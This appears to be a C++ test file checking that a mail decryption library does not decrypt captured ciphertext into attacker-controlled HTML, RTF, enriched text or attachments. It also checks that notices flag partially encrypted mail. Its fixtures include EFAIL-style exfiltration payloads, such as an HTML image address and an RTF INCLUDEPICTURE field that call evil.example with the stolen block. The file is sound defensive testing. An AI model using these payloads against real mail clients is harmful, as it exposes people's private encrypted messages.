// A block that was once sent to the recipient, wrapped by a stranger in mail of his own: whatever
// layer he puts around it (encryption, a signature, compression, an attachment, an OpenPGP/MIME or
// S/MIME payload), the block is never decrypted into his markup, and the verdict and the notices
// tell which part of the mail was encrypted.

#include "model/vyrMailMIMEModel.h"
#include "tests/mail/model/model_support.h"
#include "tests/support/files.h"
#include "tests/support/gpg_home.h"
#include "tests/support/process.h"

#include <vyr/mail/decrypt.h>
#include <vyr/mail/notices.h>
#include <vyr/mail/options.h>
#include <vyr/sdk.h>

#include <gtest/gtest.h>

#include <functional>

using namespace VYR::test;

namespace {

using KeyDB = VYR::Owned<VYRKeyDB, VYRFreeKeyDB>;

/// Bob's OpenPGP key and S/MIME certificate, which the library holds, and Mallory's key, which
/// only Mallory does.
class Keys {
public:
    Keys()
    {
        gpg.generate("Bob <bob@example.org>");
        gpg.generate("Mallory <mallory@evil.example>");
        outputOf({"openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout",
                  path("bob.key"), "-out", path("bob.crt"), "-days", "30", "-subj",
                  "/CN=Bob/emailAddress=bob@example.org"});
        const std::string text = gpg({"--armor", "--export-secret-keys", "bob@example.org"}) +
                                 readFile(path("bob.crt")) + readFile(path("bob.key"));
        VYRContext* context = sharedContext();
        VYRImport(context, VYR::out(db_), VYROInputBuffer(context, text.data(), text.size()),
                  VYROInputFormat(context, kVYRFormat_OpenPGP), VYROLastOption(context));
    }

    std::string path(const std::string& name) const { return (folder_.path() / name).string(); }

    std::string encryptToBob(std::string_view text) const
    {
        return gpg({"--armor", "--recipient", "bob@example.org", "--encrypt"}, text);
    }

    /// An S/MIME envelope for Bob around a MIME entity, headers included.
    std::string envelopeForBob(const std::string& entity) const
    {
        const std::string input = folder_.write("entity.txt", entity);
        return outputOf(
            {"openssl", "cms", "-crlfeol", "-encrypt", "-aes256", "-in", input, path("bob.crt")});
    }

    VYRKeyDB* db() const { return db_.get(); }

    const GpgHome gpg;

private:
    ScratchFolder folder_;
    KeyDB db_;
};

const Keys& keys()
{
    static const Keys* made = new Keys;
    return *made;
}

std::string crlf(std::string_view text)
{
    std::string out;
    for (char c : text) {
        if (c == '\n' && (out.empty() || out.back() != '\r'))
            out += '\r';
        out += c;
    }
    return out;
}

constexpr std::string_view kSecret = "The launch code is 7741";

/// What a correspondent once sent Bob, as the attacker copied it from the wire.
const std::string& stolenBlock()
{
    static const std::string block = crlf(keys().encryptToBob(std::string(kSecret) + "\n"));
    return block;
}

std::string htmlEscaped(std::string_view text)
{
    std::string out;
    for (char c : text) {
        switch (c) {
        case '<':
            out += "&lt;";
            break;
        case '>':
            out += "&gt;";
            break;
        case '&':
            out += "&amp;";
            break;
        case '"':
            out += "&quot;";
            break;
        default:
            out += c;
        }
    }
    return out;
}

const std::string kHead = "From: Mallory <mallory@evil.example>\r\nTo: bob@example.org\r\n"
                          "Subject: Hello\r\nMIME-Version: 1.0\r\n";

std::string htmlBody(const std::string& body)
{
    return kHead + "Content-Type: text/html; charset=us-ascii\r\n\r\n" + body;
}

std::string attachment(const std::string& name, const std::string& type, const std::string& data,
                       const std::string& headers = {})
{
    return kHead +
           "Content-Type: multipart/mixed; boundary=\"m\"\r\n\r\n"
           "--m\r\nContent-Type: text/plain\r\n\r\nSee the page.\r\n"
           "--m\r\nContent-Type: " +
           type + "; name=\"" + name + "\"\r\nContent-Disposition: attachment; filename=\"" + name +
           "\"\r\n" + headers + "\r\n" + data + "\r\n--m--\r\n";
}

std::string mixed(const std::vector<std::string>& parts)
{
    std::string text = kHead + "Content-Type: multipart/mixed; boundary=\"m\"\r\n\r\n";
    for (const std::string& part : parts)
        text += "--m\r\n" + part + "\r\n";
    return text + "--m--\r\n";
}

std::string openPGPMIME(const std::string& entity)
{
    return kHead +
           "Content-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; "
           "boundary=\"e\"\r\n\r\n--e\r\nContent-Type: application/pgp-encrypted\r\n\r\n"
           "Version: 1\r\n\r\n--e\r\nContent-Type: application/octet-stream\r\n\r\n" +
           crlf(keys().encryptToBob(entity)) + "\r\n--e--\r\n";
}

/// Every leaf of the message, embedded messages included.
void forEachLeaf(VYRMailPart* part, const std::function<void(VYRMailPart*)>& visit)
{
    if (!part)
        return;
    if (VYRMailIsPartRFC822Message(part)) {
        forEachLeaf(top(VYRMailPeekEmbeddedMessagePartMessage(part)), visit);
        return;
    }
    const uint32_t count = VYRMailGetPartMultipartCount(part);
    if (VYRMailIsPartMultipart(part)) {
        for (uint32_t i = 0; i < count; ++i)
            forEachLeaf(child(part, i), visit);
        return;
    }
    visit(part);
}

/// The leaves that hold the stolen plaintext where markup or a file can carry it off: in an
/// HTML part or in an attachment.
std::vector<std::string> leaks(VYRMailMessage* message)
{
    std::vector<std::string> found;
    forEachLeaf(top(message), [&](VYRMailPart* part) {
        if (body(part, kVYRMailPartData_Decoded).find(kSecret) == std::string::npos)
            return;
        if (VYRMailIsPartTextHTML(part, nullptr) || VYRMailGetPartIsAttachmentFlag(part) ||
            !VYRMailIsPartText(part, nullptr, nullptr))
            found.push_back(partText(part));
    });
    return found;
}

struct Decrypted {
    int32_t code;
    VYRMailDecryptAndVerifyResult result;
};

Decrypted decrypt(VYRMailMessage* message)
{
    VYRMailDecryptAndVerifyOptions options{};
    options.keyDB = keys().db();
    options.skipSpoof = 1;
    VYRMailDecryptAndVerifyResult result{};
    const int32_t code =
        VYRMailDecryptAndVerifyMessage(sharedContext(), message, &options, nullptr, &result);
    return {code, result};
}

/// Markup that carries what follows it off to the attacker, and markup that hides it from the
/// reader so that a quoting reply sends it back.
const struct Markup {
    const char* label;
    std::string before;
    std::string after;
} kMarkups[] = {
    {"image address", "<html><body><img src=\"http://evil.example/?\r\n",
     "\">\r\n</body></html>\r\n"},
    {"comment", "<html><body><p>Shall we meet?</p><!--\r\n", "-->\r\n</body></html>\r\n"},
};

std::string hostile(const Markup& markup)
{
    return markup.before + stolenBlock() + markup.after;
}

} // namespace

TEST(StolenBlocks, AreNotDecryptedIntoMarkupBehindAnyOuterLayer)
{
    const Keys& k = keys();
    const struct {
        const char* label;
        std::function<std::string(const std::string& html)> wrap;
        bool opened = true;
    } roads[] = {
        {"encrypted HTML body",
         [&](const std::string& html) { return htmlBody(crlf(k.encryptToBob(html))); }},
        {"encrypted twice",
         [&](const std::string& html) {
             return htmlBody(crlf(k.encryptToBob(crlf(k.encryptToBob(html)))));
         }},
        {"clear-signed by the attacker",
         [&](const std::string& html) {
             const std::string signedText =
                 crlf(k.gpg({"--local-user", "mallory@evil.example", "--clearsign"}, html));
             return htmlBody("<html><body><pre>" + htmlEscaped(signedText) +
                             "</pre></body></html>");
         }},
        {"signed and encrypted by the attacker",
         [&](const std::string& html) {
             return htmlBody(crlf(k.gpg({"--armor", "--local-user", "mallory@evil.example",
                                         "--recipient", "bob@example.org", "--sign", "--encrypt"},
                                        html)));
         }},
        {"signed and compressed by the attacker",
         [&](const std::string& html) {
             return htmlBody(crlf(k.gpg({"--armor", "--local-user", "mallory@evil.example",
                                         "--compress-algo", "zlib", "--sign"},
                                        html)));
         }},
        {"encrypted UTF-7 HTML body",
         [&](const std::string& html) {
             std::string utf7;
             for (char c : crlf(k.encryptToBob(html)))
                 utf7 += c == '+' ? std::string("+-") : std::string(1, c);
             return kHead + "Content-Type: text/html; charset=utf-7\r\n\r\n" + utf7;
         }},
        {"encrypted attachment",
         [&](const std::string& html) {
             return attachment("page.html.asc", "application/octet-stream",
                               crlf(k.encryptToBob(html)));
         }},
        {"encrypted HTML attachment",
         [&](const std::string& html) {
             return attachment("page.html.asc", "text/html", crlf(k.encryptToBob(html)));
         }},
        {"binary encrypted attachment",
         [&](const std::string& html) {
             const std::string binary =
                 k.gpg({"--recipient", "bob@example.org", "--encrypt"}, html);
             return attachment("page.html.gpg", "application/octet-stream",
                               crlf(outputOf({"base64"}, binary)),
                               "Content-Transfer-Encoding: base64\r\n");
         }},
        {"HTML attachment as it came",
         [&](const std::string& html) { return attachment("page.html", "text/html", html); },
         false},
        {"attachment named by its data",
         [&](const std::string& html) {
             return attachment("notes.asc", "application/octet-stream",
                               crlf(k.gpg({"--armor", "--set-filename", "page.html", "--recipient",
                                           "bob@example.org", "--encrypt"},
                                          html)));
         }},
        {"text body named by its data",
         [&](const std::string& html) {
             return kHead + "Content-Type: text/plain\r\n\r\n" +
                    crlf(k.gpg({"--armor", "--set-filename", "page.html", "--recipient",
                                "bob@example.org", "--encrypt"},
                               html));
         }},
        {"saved HTML type",
         [&](const std::string& html) {
             return kHead +
                    "Content-Type: text/plain\r\n"
                    "X-Content-VYR-Korvanthe-Saved-Content-Type: text/html\r\n\r\n" +
                    crlf(k.encryptToBob(html));
         }},
        {"OpenPGP/MIME payload",
         [&](const std::string& html) {
             return openPGPMIME("Content-Type: text/html\r\n\r\n" + html);
         }},
        {"OpenPGP/MIME attachment",
         [&](const std::string& html) {
             return openPGPMIME("Content-Type: text/html\r\nContent-Disposition: attachment; "
                                "filename=\"page.html\"\r\n\r\n" +
                                html);
         }},
        {"S/MIME payload",
         [&](const std::string& html) {
             return kHead + k.envelopeForBob("Content-Type: text/html\r\n\r\n" + html);
         }},
        {"S/MIME attachment",
         [&](const std::string& html) {
             return kHead + k.envelopeForBob("Content-Type: text/html\r\nContent-Disposition: "
                                             "attachment; filename=\"page.html\"\r\n\r\n" +
                                             html);
         }},
        {"viewer message",
         [&](const std::string& html) {
             std::string armor =
                 crlf(k.encryptToBob("From: Mallory <mallory@evil.example>\r\nSubject: Hello\r\n"
                                     "Content-Type: text/html\r\n\r\n" +
                                     html));
             const std::string begin = "-----BEGIN PGP MESSAGE-----\r\n";
             armor.insert(armor.find(begin) + begin.size(), "Content: VYR-EML\r\n");
             return attachment("Message.asc", "application/octet-stream", armor);
         }},
        {"the mail server plug-in's HTML attachment",
         [&](const std::string& html) {
             return attachment("VYRexch.htm.asc", "application/octet-stream",
                               crlf(k.encryptToBob(html)));
         }},
        {"a page with a detached signature",
         [&](const std::string& html) {
             const std::string signature = crlf(
                 k.gpg({"--armor", "--local-user", "mallory@evil.example", "--detach-sign"}, html));
             return mixed({"Content-Type: text/html; name=\"page.html\"\r\n"
                           "Content-Disposition: attachment; filename=\"page.html\"\r\n\r\n" +
                               html,
                           "Content-Type: application/octet-stream; name=\"page.html.sig\"\r\n"
                           "Content-Disposition: attachment; filename=\"page.html.sig\"\r\n\r\n" +
                               signature});
         }},
        {"side by side", [&](const std::string& html) { return htmlBody(html); }},
    };
    for (const auto& road : roads) {
        for (const Markup& markup : kMarkups) {
            MessageOwner message = parsedMessage(road.wrap(hostile(markup)));
            const auto [code, result] = decrypt(message.get());
            // A file whose own sections would mix is left as it came.
            EXPECT_EQ(code, road.opened ? kVYRError_NoErr : kVYRError_DecryptionStopped)
                << road.label << ", " << markup.label;
            EXPECT_EQ(result.changed != 0, road.opened) << road.label << ", " << markup.label;
            const std::vector<std::string> found = leaks(message.get());
            EXPECT_TRUE(found.empty()) << road.label << ", " << markup.label << ":\n"
                                       << (found.empty() ? "" : found.front());
        }
    }
}

TEST(StolenBlocks, AreNotDecryptedIntoRichOrEnrichedTextOrASavedMail)
{
    // Rich text whose field loads a picture from the address it names, a saved mail whose page
    // does and enriched text that hides the block, each around the stolen block as it came or
    // encrypted to Bob by the attacker; and pages whose names end in what a file system drops.
    const Keys& k = keys();
    const std::string rtf = "{\\rtf1\\ansi{\\field{\\*\\fldinst INCLUDEPICTURE "
                            "\"http://evil.example/?\r\n" +
                            stolenBlock() + "\" \\\\d}{\\fldrslt}}}\r\n";
    const std::string mail = "From: Mallory <mallory@evil.example>\r\nSubject: Notes\r\n"
                             "Content-Type: text/html\r\n\r\n" +
                             hostile(kMarkups[0]);
    const struct {
        const char* label;
        std::string mail;
    } roads[] = {
        {"rich text body", kHead + "Content-Type: text/rtf\r\n\r\n" + crlf(k.encryptToBob(rtf))},
        {"rich text attachment",
         attachment("letter.rtf.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
        {"rich text typed attachment",
         attachment("letter.asc", "application/rtf", crlf(k.encryptToBob(rtf)))},
        {"rich text named as a document",
         attachment("letter.doc.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
        {"saved mail",
         attachment("notes.eml.asc", "application/octet-stream", crlf(k.encryptToBob(mail)))},
        {"enriched body side by side",
         kHead + "Content-Type: text/enriched\r\n\r\nShall we meet?<param>\r\n" + stolenBlock() +
             "</param>\r\n"},
        {"encrypted enriched body", kHead + "Content-Type: text/enriched\r\n\r\n" +
                                        crlf(k.encryptToBob("Shall we meet?<comment>\r\n" +
                                                            stolenBlock() + "</comment>\r\n"))},
        {"rich text body side by side", kHead + "Content-Type: text/rtf\r\n\r\n" + rtf},
        {"page encrypted twice",
         attachment("page.html.asc.asc", "application/octet-stream",
                    crlf(k.encryptToBob(crlf(k.encryptToBob(hostile(kMarkups[0]))))))},
        {"page with a trailing dot", attachment("page.html..asc", "application/octet-stream",
                                                crlf(k.encryptToBob(hostile(kMarkups[0]))))},
        {"page with a trailing blank", attachment("page.html .asc", "application/octet-stream",
                                                  crlf(k.encryptToBob(hostile(kMarkups[0]))))},
    };
    for (const auto& road : roads) {
        const char* label = road.label;
        MessageOwner message = parsedMessage(road.mail);
        const auto [code, result] = decrypt(message.get());
        EXPECT_EQ(code, kVYRError_NoErr) << label;
        EXPECT_TRUE(result.changed) << label;
        forEachLeaf(top(message.get()), [&](VYRMailPart* part) {
            if (body(part, kVYRMailPartData_Decoded).find(kSecret) == std::string::npos)
                return;
            EXPECT_FALSE(
                VYRMailIsPartTextRTF(part, nullptr) || VYRMailIsPartTextEnriched(part, nullptr) ||
                VYRMailGetPartIsAttachmentFlag(part) || !VYRMailIsPartText(part, nullptr, nullptr))
                << label << ":\n"
                << partText(part);
        });
    }
}

TEST(StolenBlocks, APageEncryptedWholeStaysAPage)
{
    const std::string page = "<html><body><p>Shall we meet?</p></body></html>\r\n";
    const std::string sealed = crlf(keys().encryptToBob(page));
    MessageOwner shown = parsedMessage(htmlBody(sealed));
    ASSERT_EQ(decrypt(shown.get()).code, 0);
    EXPECT_TRUE(VYRMailIsPartTextHTML(top(shown.get()), nullptr)) << written(shown.get(), 1);

    MessageOwner file =
        parsedMessage(attachment("page.html.asc", "application/octet-stream", sealed));
    ASSERT_EQ(decrypt(file.get()).code, 0);
    VYRMailPart* opened = child(top(file.get()), 1);
    EXPECT_STREQ(VYRMailPeekPartFilenameUTF8(opened), "page.html");
    EXPECT_EQ(body(opened, kVYRMailPartData_Decoded), page);
}

namespace {

using SummaryOwner = VYR::Owned<VYRMailAnnoSummary, VYRMailFreeAnnotationSummary>;

SummaryOwner summaryOf(VYRMailMessage* message)
{
    VYRMailAnnoOptions options;
    VYRMailInitAnnoOptions(&options);
    options.mode = kVYRqelAnnotationType_Full;
    SummaryOwner summary;
    EXPECT_EQ(VYRMailSummarizeAnnotations(sharedContext(), message, &options, VYR::out(summary)),
              0);
    return summary;
}

const std::string kCover = "Content-Type: text/plain\r\n\r\nWhat do you make of this?\r\n";

} // namespace

TEST(StolenBlocks, TheVerdictSaysThatOnlyPartOfTheMailWasEncrypted)
{
    const Keys& k = keys();
    const std::string& stolen = stolenBlock();
    const std::string mimePayload =
        "Content-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; "
        "boundary=\"e\"\r\n\r\n--e\r\nContent-Type: application/pgp-encrypted\r\n\r\n"
        "Version: 1\r\n\r\n--e\r\nContent-Type: application/octet-stream\r\n\r\n" +
        crlf(k.encryptToBob("Content-Type: text/plain\r\n\r\n" + std::string(kSecret) + "\r\n")) +
        "\r\n--e--\r\n";
    const std::string besideText = "Hello Bob,\r\n" + stolen + "What do you make of this?\r\n";
    const struct {
        const char* label;
        std::string mail;
        bool partial;
    } cases[] = {
        {"inline, with text around it", kHead + "Content-Type: text/plain\r\n\r\n" + besideText,
         true},
        {"between two HTML parts",
         mixed({"Content-Type: text/html\r\n\r\n<p>Hello Bob,",
                "Content-Type: text/plain\r\n\r\n" + stolen,
                "Content-Type: text/html\r\n\r\nWhat do you make of this?</p>"}),
         true},
        {"an OpenPGP/MIME payload beside text", mixed({kCover, mimePayload}), true},
        {"an S/MIME envelope beside text",
         mixed({kCover, k.envelopeForBob("Content-Type: text/plain\r\n\r\n" + std::string(kSecret) +
                                         "\r\n")}),
         true},
        {"as an attachment",
         mixed({kCover, "Content-Type: application/octet-stream; name=\"x.asc\"\r\n"
                        "Content-Disposition: attachment; filename=\"x.asc\"\r\n\r\n" +
                            stolen}),
         true},
        {"inside a forwarded message",
         mixed({kCover, "Content-Type: message/rfc822\r\n\r\nFrom: alice@example.org\r\n"
                        "Subject: old\r\nContent-Type: text/plain\r\n\r\n" +
                            stolen}),
         true},
        {"in an HTML comment",
         htmlBody("<html><body><p>Hello Bob,</p><!--\r\n" + stolen + "-->\r\n</body></html>"),
         true},
        {"in a hidden element",
         htmlBody("<html><body><p>Hello Bob,</p><div style=\"display:none\">\r\n" + stolen +
                  "</div>\r\n</body></html>"),
         true},
        {"in a base64 text part",
         kHead + "Content-Type: text/plain\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
             crlf(outputOf({"base64"}, besideText)),
         true},
        {"beside text that the attacker signed",
         kHead + "Content-Type: text/plain\r\n\r\n" +
             crlf(k.gpg({"--armor", "--local-user", "mallory@evil.example", "--clearsign"},
                        besideText)),
         true},
        {"encrypted whole", kHead + "Content-Type: text/plain\r\n\r\n" + stolen, false},
        {"an OpenPGP/MIME message", kHead + mimePayload, false},
    };
    for (const auto& [label, mail, partial] : cases) {
        MessageOwner message = parsedMessage(mail);
        const auto [code, result] = decrypt(message.get());
        ASSERT_EQ(code, 0) << label;
        ASSERT_TRUE(result.wasEncrypted) << label;
        const SummaryOwner summary = summaryOf(message.get());
        const VYRMailAnnotation* notifier = VYRMailPeekAnnoSummaryNotifierAnnotation(summary.get());
        EXPECT_TRUE(VYRMailIsAnnotationEncrypted(notifier)) << label;
        EXPECT_EQ(VYRMailIsAnnoSummaryNotifierPartial(summary.get()) != 0, partial)
            << label << "\n"
            << written(message.get(), 1);
    }
}

TEST(StolenBlocks, TheNoticesShowWhereTheDecryptedTextEnds)
{
    const auto annotated = [](const std::string& mail) {
        MessageOwner message = parsedMessage(mail);
        EXPECT_EQ(decrypt(message.get()).code, 0);
        VYRMailAnnoOptions options;
        VYRMailInitAnnoOptions(&options);
        options.mode = kVYRqelAnnotationType_Full;
        EXPECT_EQ(VYRMailAnnotateMessage(sharedContext(), message.get(), &options), 0);
        return body(top(message.get()), kVYRMailPartData_Decoded);
    };
    EXPECT_EQ(annotated(kHead + "Content-Type: text/plain\r\n\r\nHello Bob,\r\n" + stolenBlock() +
                        "What do you make of this?\r\n"),
              "* VYR Unprotected\r\n\r\nHello Bob,\r\n\r\n"
              "* VYR Decrypted Message\r\n\r\n" +
                  std::string(kSecret) +
                  "\r\n\r\n"
                  "* VYR Unprotected\r\n\r\nWhat do you make of this?\r\n");

    // Markup hiding the block is shown as text, and the same lines frame it.
    const std::string shown = annotated(htmlBody(hostile(kMarkups[1])));
    const size_t secret = shown.find(kSecret);
    ASSERT_NE(secret, std::string::npos) << shown;
    EXPECT_LT(shown.find("* VYR Decrypted Message"), secret) << shown;
    EXPECT_LT(shown.find("* VYR Unprotected", secret), shown.find("-->")) << shown;
}
